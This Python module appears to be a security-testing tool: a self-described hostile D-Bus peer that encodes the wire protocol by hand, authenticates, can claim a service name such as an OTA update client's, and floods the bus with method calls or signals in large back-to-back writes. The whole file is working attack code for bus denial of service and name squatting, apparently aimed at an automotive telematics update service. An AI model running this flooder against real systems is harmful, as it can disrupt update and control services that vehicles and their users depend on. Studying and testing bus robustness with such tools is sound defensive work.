#!/usr/bin/python3
"""A hostile D-Bus peer that speaks the wire protocol itself, so that it
can put messages on the bus far faster than a binding makes them: EXTERNAL
authentication, Hello, RequestName, and any number of method calls or
signals built once and written back to back in large writes, while a
thread reads (and drops) what the bus sends it, or reads nothing at all.
Speaks the D-Bus wire format itself (little-endian
messages, header fields PATH, INTERFACE, MEMBER, DESTINATION, SIGNATURE).

    f = Flooder("unix:path=/run/ota-bus.sock")
    f.request_name("com.quelvo.TBOX.OTA.Client")        # or speak without it
    msg = f.call(dest, path, iface, member, "s", ["x"])  # one message, bytes
    f.flood(msg, seconds=20)                              # messages written
"""
import os
import socket
import struct
import threading
import time

METHOD_CALL, METHOD_RETURN, ERROR, SIGNAL = 1, 2, 3, 4
NO_REPLY_EXPECTED = 0x1
BUS = "org.freedesktop.DBus"
BUS_PATH = "/org/freedesktop/DBus"


def _pad(buf, n):
    return buf + bytes(-len(buf) % n)


def _string(buf, s, length_size=4):
    b = s.encode()
    buf = _pad(buf, length_size)
    buf += struct.pack("<I", len(b)) if length_size == 4 else bytes([len(b)])
    return buf + b + b"\0"


def marshal(buf, sig, value):
    """value of the single complete type sig appended to buf (aligned as in
    a message whose start is offset 0 of buf)."""
    if sig in ("s", "o"):
        return _string(buf, value)
    if sig == "g":
        return _string(buf, value, 1)
    if sig in ("u", "i"):
        buf = _pad(buf, 4)
        return buf + struct.pack("<I" if sig == "u" else "<i", value)
    if sig == "y":
        return buf + bytes([value])
    if sig == "ay":
        buf = _pad(buf, 4)
        return buf + struct.pack("<I", len(value)) + bytes(value)
    if sig in ("au", "ai"):
        buf = _pad(buf, 4)
        if isinstance(value, bytes):  # the numbers already packed
            return buf + struct.pack("<I", len(value)) + value
        body = struct.pack("<%d%s" % (len(value), "I" if sig == "au" else "i"), *value)
        return buf + struct.pack("<I", len(body)) + body
    raise ValueError("no marshalling of %r" % sig)


def split_sig(sig):
    out = []
    i = 0
    while i < len(sig):
        if sig[i] == "a":
            out.append(sig[i:i + 2])
            i += 2
        else:
            out.append(sig[i])
            i += 1
    return out


def split_message(buf):
    """(the first whole message of buf or None, what is left of buf)."""
    if len(buf) >= 16:
        blen, _, alen = struct.unpack_from("<III", buf, 4)
        total = 16 + alen + (-alen % 8) + blen
        if len(buf) >= total:
            return buf[:total], buf[total:]
    return None, buf


def message(kind, serial, fields, sig="", args=(), flags=0):
    """One message: fields [(code, type letter, value)]."""
    body = b""
    for s, v in zip(split_sig(sig), args):
        body = marshal(body, s, v)
    if sig:
        fields = list(fields) + [(8, "g", sig)]
    arr = b""
    for code, t, v in fields:
        arr = _pad(arr, 8)
        arr += bytes([code]) + _string(b"", t, 1)
        # the variant's value is aligned from the message's start: the
        # array begins at offset 16
        pre = bytes(16) + arr
        arr = marshal(pre, t, v)[16:]
    head = b"l" + bytes([kind, flags, 1]) + struct.pack("<III", len(body), serial, len(arr))
    return _pad(head + arr, 8) + body


class Flooder:
    def __init__(self, address, read=True):
        assert address.startswith("unix:path=")
        self.s = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
        self.s.connect(address[len("unix:path="):].split(",")[0])
        self.s.sendall(b"\0AUTH EXTERNAL " + str(os.getuid()).encode().hex().encode() + b"\r\n")
        line = self._line()
        assert line.startswith(b"OK "), line
        self.s.sendall(b"BEGIN\r\n")
        self.serial = 0
        self.buf = b""
        self.got = 0
        self.reading = False
        self.send(self.call(BUS, BUS_PATH, BUS, "Hello"))
        self.unique = self._reply_string()
        if read:
            self.start_reading()

    def _line(self):
        out = b""
        while not out.endswith(b"\r\n"):
            c = self.s.recv(1)
            assert c, "bus closed"
            out += c
        return out

    def _message(self):
        while True:
            m, self.buf = split_message(self.buf)
            if m:
                return m
            part = self.s.recv(65536)
            assert part, "bus closed"
            self.buf += part

    @staticmethod
    def fields(m):
        """{code: value} of the header fields of message m that are a
        string, an object path or a 32-bit number."""
        alen = struct.unpack_from("<I", m, 12)[0]
        i, end, out = 16, 16 + alen, {}
        while i < end:
            i += -i % 8
            code, slen = m[i], m[i + 1]
            t = m[i + 2:i + 2 + slen].decode()
            i += 3 + slen
            if t in ("s", "o"):
                i += -i % 4
                n = struct.unpack_from("<I", m, i)[0]
                out[code] = m[i + 4:i + 4 + n].decode()
                i += 5 + n
            elif t == "g":
                n = m[i]
                out[code] = m[i + 1:i + 1 + n].decode()
                i += 2 + n
            elif t == "u":
                i += -i % 4
                out[code] = struct.unpack_from("<I", m, i)[0]
                i += 4
            else:
                raise ValueError("header field of type %r" % t)
        return out

    @staticmethod
    def body(m):
        alen = struct.unpack_from("<I", m, 12)[0]
        return m[16 + alen + (-alen % 8):]

    def call_wait(self, msg, timeout=300.0):
        """Sends msg (a method call) and reads until its answer: ("reply",
        body bytes) or ("error", name); messages in between are dropped.
        Only while the reading thread does not run."""
        assert not self.reading
        serial = struct.unpack_from("<I", msg, 8)[0]
        self.send(msg)
        self.s.settimeout(timeout)
        try:
            while True:
                m = self._message()
                f = self.fields(m)
                if m[1] in (METHOD_RETURN, ERROR) and f.get(5) == serial:
                    return ("reply", self.body(m)) if m[1] == METHOD_RETURN else \
                        ("error", f.get(4))
        finally:
            self.s.settimeout(None)

    def _reply_string(self):
        """The first string of the next method return (Hello's name)."""
        while True:
            m = self._message()
            if m[1] == METHOD_RETURN:
                alen = struct.unpack_from("<I", m, 12)[0]
                b = 16 + alen + (-alen % 8)
                n = struct.unpack_from("<I", m, b)[0]
                return m[b + 4:b + 4 + n].decode()
            if m[1] == ERROR:
                raise AssertionError("bus error %r" % m)

    def _reply_u32(self):
        while True:
            m = self._message()
            if m[1] == METHOD_RETURN:
                alen = struct.unpack_from("<I", m, 12)[0]
                return struct.unpack_from("<I", m, 16 + alen + (-alen % 8))[0]
            if m[1] == ERROR:
                raise AssertionError("bus error %r" % m)

    def next_serial(self):
        self.serial += 1
        return self.serial

    def call(self, dest, path, iface, member, sig="", args=(), flags=0):
        fields = [(1, "o", path), (2, "s", iface), (3, "s", member), (6, "s", dest)]
        return message(METHOD_CALL, self.next_serial(), fields, sig, args, flags)

    def signal(self, path, iface, member, sig="", args=()):
        fields = [(1, "o", path), (2, "s", iface), (3, "s", member)]
        return message(SIGNAL, self.next_serial(), fields, sig, args)

    def send(self, data):
        self.s.sendall(data)

    def request_name(self, name):
        """Primary owner of name (flag: do not queue), or AssertionError."""
        assert not self.reading
        self.send(self.call(BUS, BUS_PATH, BUS, "RequestName", "su", [name, 4]))
        r = self._reply_u32()
        assert r == 1, "RequestName %s: %d" % (name, r)

    def start_reading(self):
        def drain():
            try:
                while True:
                    part = self.s.recv(1 << 20)
                    if not part:
                        return
                    self.got += len(part)
            except OSError:
                return
        self.reading = True
        threading.Thread(target=drain, daemon=True).start()

    @staticmethod
    def renumber(msg, serial):
        return msg[:8] + struct.pack("<I", serial) + msg[12:]

    def flood(self, msg, seconds=None, count=None, per_write=1000):
        """msg written again and again (each with a serial of its own) for
        seconds or count messages, per_write messages a write; the number
        written."""
        sent = 0
        end = None if seconds is None else time.monotonic() + seconds
        while (end is None or time.monotonic() < end) and (count is None or sent < count):
            n = per_write if count is None else min(per_write, count - sent)
            chunk = b"".join(self.renumber(msg, self.next_serial() & 0xFFFFFFFF or 1)
                             for _ in range(n))
            self.s.sendall(chunk)
            sent += n
        return sent

    def close(self):
        try:
            self.s.shutdown(socket.SHUT_RDWR)
        except OSError:
            pass
        self.s.close()
